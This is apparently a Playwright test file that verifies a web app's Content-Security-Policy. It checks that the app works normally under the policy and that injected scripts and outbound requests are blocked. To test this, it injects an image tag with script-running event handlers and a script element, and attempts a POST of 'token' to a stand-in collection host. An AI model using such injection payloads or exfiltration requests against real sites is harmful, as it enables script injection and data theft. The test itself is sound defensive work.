// The page's Content-Security-Policy: the app itself runs and reaches its servers, while a script
// slipped into the page does not run and the page connects nowhere else.
import { expect, test } from './fixtures.ts';
import { DEVSERVER_URL } from './servers.ts';
import { signInOnPage } from './sign-in.ts';

// What the policy refuses is reported by the browser as console errors.
test.use({ allowedConsoleErrors: [/Content Security Policy/] });

declare global {
  interface Window {
    __violations?: string[];
    __injected?: boolean;
  }
}

test('the app runs under its policy; an injected script does not, and nothing leaves for another host', async ({
  page,
  requestedUrls,
}) => {
  await page.addInitScript(() => {
    window.__violations = [];
    document.addEventListener('securitypolicyviolation', (e) => {
      window.__violations?.push(`${e.violatedDirective} ${e.blockedURI}`);
    });
  });
  const response = await page.goto('/');
  const header = response?.headers()['content-security-policy'] ?? '';
  const meta = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  for (const policy of [header, meta ?? '']) {
    expect(policy).toContain("script-src 'self'");
    expect(policy).not.toMatch(/script-src[^;]*unsafe-inline/);
    expect(policy).toMatch(new RegExp(`connect-src 'self'[^;]* ${new URL(DEVSERVER_URL).origin}`));
  }

  // The app works as usual: sign-in, a few tabs, the menu.
  await signInOnPage(page);
  await page.getByRole('tab', { name: 'Actions' }).click();
  await expect(page.getByTestId('actions-page')).toBeVisible();
  await page.getByRole('button', { name: 'Menu' }).click();
  await expect(page.getByTestId('menu-drawer')).toBeVisible();
  expect(await page.evaluate(() => window.__violations)).toEqual([]);

  // Markup with scripts, as an unescaped server text would bring, runs none of them.
  await page.evaluate(() => {
    const host = document.createElement('div');
    host.innerHTML =
      '<img src="data:," onerror="window.__injected = true" onload="window.__injected = true">';
    document.body.append(host);
    const script = document.createElement('script');
    script.textContent = 'window.__injected = true';
    document.body.append(script);
  });
  const sent = await page.evaluate(async () => {
    try {
      await fetch('http://127.0.0.2:9/collect', { method: 'POST', body: 'token' });
      return 'sent';
    } catch {
      return 'refused';
    }
  });
  expect(sent).toBe('refused');
  await expect.poll(() => page.evaluate(() => window.__violations?.length ?? 0)).toBeGreaterThanOrEqual(2);
  expect(await page.evaluate(() => window.__injected ?? false)).toBe(false);
  const violations = (await page.evaluate(() => window.__violations)) ?? [];
  expect(violations.some((v) => v.startsWith('script-src'))).toBe(true);
  expect(violations.some((v) => v.startsWith('connect-src'))).toBe(true);
  expect(requestedUrls.filter((url) => url.startsWith('http://127.0.0.2'))).toEqual([]);
});
